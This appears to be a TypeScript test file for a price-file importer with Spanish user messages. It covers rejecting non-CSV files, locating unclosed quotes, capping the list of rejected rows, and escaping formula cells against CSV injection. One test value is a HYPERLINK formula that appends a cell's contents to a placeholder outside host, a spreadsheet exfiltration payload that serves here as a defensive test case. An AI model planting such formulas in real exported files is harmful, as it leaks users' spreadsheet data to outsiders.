// The checks a price file passes before its rows are read, as a spreadsheet program leaves it.
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import {
  notACsv,
  readCell,
  refusalLines,
  safeCell,
  SHOWN_REFUSALS,
  unclosedQuoteLine,
} from '../src/prices/fileChecks';

const bytes = (text: string) => new TextEncoder().encode(text);

describe('what is not a CSV', () => {
  test('an .xlsx or .ods (zip), an .xls (OLE), an empty file and blanks are named as such', () => {
    const cases: [string, Uint8Array, RegExp | null][] = [
      ['xlsx', new Uint8Array([0x50, 0x4b, 0x03, 0x04, 0x14, 0, 6, 0]), /guardalo como CSV/],
      ['xls', new Uint8Array([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1]), /guardalo como CSV/],
      ['empty', new Uint8Array(), /está vacío/],
      ['bom and blank lines', bytes('\ufeff\r\n\r\n  \n'), /está vacío/],
      ['a header', bytes('Categoría;Actividad\n'), null],
    ];
    for (const [name, file, expected] of cases) {
      const message = notACsv(file);
      if (expected) assert.match(message ?? '', expected, name);
      else assert.equal(message, null, name);
    }
  });
});

describe('a quote that never closes', () => {
  test('is reported on the line where it opens', () => {
    const rows = ['Categoría;Actividad;Zona'];
    for (let i = 2; i < 50; i++) rows.push(`Pintura;Látex ${i};AMBA`);
    rows.push('Pintura;"Látex de 20 l;AMBA');
    for (let i = 51; i <= 80; i++) rows.push(`Pintura;Látex ${i};AMBA`);
    assert.equal(unclosedQuoteLine(rows.join('\n'), ';'), 50);
  });

  test('quotes that close, doubled quotes and quotes inside a cell are fine', () => {
    const cases: [string, number | null][] = [
      ['a;"b;c"\nd;e', null],
      ['a;"say ""hi"""\nd', null],
      ['a;"two\nlines";x\n"open', 3],
      ['a;b"c;d\ne', null],
      ['"', 1],
    ];
    for (const [text, line] of cases) assert.equal(unclosedQuoteLine(text, ';'), line, text);
  });
});

describe('formula cells', () => {
  test('go out behind an apostrophe and come back as they were', () => {
    const cases: [string, string][] = [
      [
        '=HYPERLINK("http://x.example/?"&A1;"clic")',
        '\'=HYPERLINK("http://x.example/?"&A1;"clic")',
      ],
      ['+54 11', "'+54 11"],
      ['-5 %', "'-5 %"],
      ['@SUM(A1)', "'@SUM(A1)"],
      ['\tx', "'\tx"],
      ['Látex interior', 'Látex interior'],
      ["'comillas", "'comillas"],
    ];
    for (const [cell, written] of cases) {
      assert.equal(safeCell(cell), written);
      assert.equal(readCell(written), cell);
    }
  });
});

test('at most the first refusals are printed, with a count of the rest', () => {
  const refusals = Array.from({ length: 775_800 }, (_, i) => ({ line: i + 2, reason: 'repite' }));
  const lines = refusalLines(refusals);
  assert.equal(lines.length, SHOWN_REFUSALS + 1);
  assert.equal(lines[0], 'Línea 2: repite');
  assert.equal(lines.at(-1), `… y ${775_800 - SHOWN_REFUSALS} filas rechazadas más.`);
  assert.deepEqual(refusalLines(refusals.slice(0, 2)), ['Línea 2: repite', 'Línea 3: repite']);
});
